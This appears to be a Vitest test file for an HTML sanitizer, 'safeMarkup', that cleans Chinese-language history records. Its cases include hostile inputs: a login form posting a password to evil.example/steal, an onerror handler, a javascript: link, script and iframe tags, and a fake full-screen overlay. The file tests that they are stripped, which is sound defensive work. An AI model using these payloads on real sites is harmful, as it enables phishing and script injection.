import './nodeNameShim.testing'
import { describe, expect, it } from 'vitest'
import { safeMarkup } from './markup'

describe('history markup', () => {
  it.each([
    ['formatting and a coloured word', '<p>王经理 <b>通过</b> <strong>验收</strong><br><i>备注</i><em>：</em><u>看</u><span>，</span><font color="#f00">返工</font></p>', '<p>王经理 <b>通过</b> <strong>验收</strong><br><i>备注</i><em>：</em><u>看</u><span>，</span><font color="#f00">返工</font></p>'],
    ['an off-site form asking for the password', '<form action="https://evil.example/steal" method="post">请重新登录<input name="pw" type="password"><button>登录</button></form>', '请重新登录登录'],
    ['a style block', '<style>body{display:none}</style>已审核', '已审核'],
    ['a tracking picture with a handler', '<img src="https://track.example/p.gif?u=1" onerror="alert(1)">已派单', '已派单'],
    ['a javascript: link', '<a href="javascript:alert(1)">查看详情</a>', '查看详情'],
    ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:9999;background:#fff" class="van-overlay">系统升级，请联系 400-000-0000</div>', '系统升级，请联系 400-000-0000'],
    ['handlers, styles and classes on allowed tags', '<span onclick="alert(1)" style="position:fixed" class="x" id="y" data-x="1">好</span>', '<span>好</span>'],
    ['a script and a frame', '<script>alert(1)</script><iframe src="https://evil.example"></iframe>完成', '完成'],
  ])('%s', (_case, markup, drawn) => {
    expect(safeMarkup(markup)).toBe(drawn)
  })
})
